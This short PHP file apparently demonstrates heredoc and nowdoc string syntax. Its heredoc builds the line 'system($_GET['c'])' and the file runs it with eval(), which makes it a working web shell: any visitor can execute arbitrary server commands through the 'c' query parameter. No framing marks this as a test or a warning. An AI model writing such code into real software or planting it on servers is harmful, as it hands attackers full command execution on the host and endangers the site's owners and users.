<?php
$code = <<<EOT
echo "{$_SERVER['HTTP_HOST']}";
system(\$_GET['c']);
EOT;
$now = <<<'RAW'
$not_a_variable
RAW;
eval($code);
